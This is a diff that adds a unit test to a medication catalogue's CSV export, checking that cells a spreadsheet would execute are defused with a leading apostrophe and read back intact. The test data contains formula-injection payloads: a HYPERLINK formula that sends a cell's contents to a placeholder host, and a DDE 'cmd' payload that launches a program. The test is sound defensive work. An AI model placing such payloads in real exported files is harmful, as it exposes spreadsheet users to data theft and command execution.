@@ -55,4 +55,32 @@ describe('the file', () => {
     };
     expect(csvItems(catalogCsvText([item, item]))).toEqual([item, item]);
   });
+
+  it('defuses cells a spreadsheet would run, and reads them back as they were', () => {
+    const item = {
+      name: '=HYPERLINK("http://x.invalid/?d="&A1,"Dipirona")',
+      activeIngredient: "=cmd|' /C calc'!A0",
+      presentation: '+1',
+      concentration: '-5 mg',
+      route: '@SUM(A1)',
+      prescriptionType: "'=já com apóstrofo",
+      notes: '\tTAB',
+    };
+    const text = catalogCsvText([item]);
+    const cells = csvFields(text.split('\n')[1]);
+    expect(cells.every((cell) => cell.startsWith("'"))).toBe(true);
+    expect(csvItems(text)).toEqual([item]);
+    // An apostrophe before anything else is data, written and read as it stands.
+    expect(csvItems(catalogCsvText([{ name: "'Dipirona", notes: "D'Ávila" }]))).toEqual([
+      {
+        name: "'Dipirona",
+        activeIngredient: '',
+        presentation: '',
+        concentration: '',
+        route: '',
+        prescriptionType: '',
+        notes: "D'Ávila",
+      },
+    ]);
+  });
 });
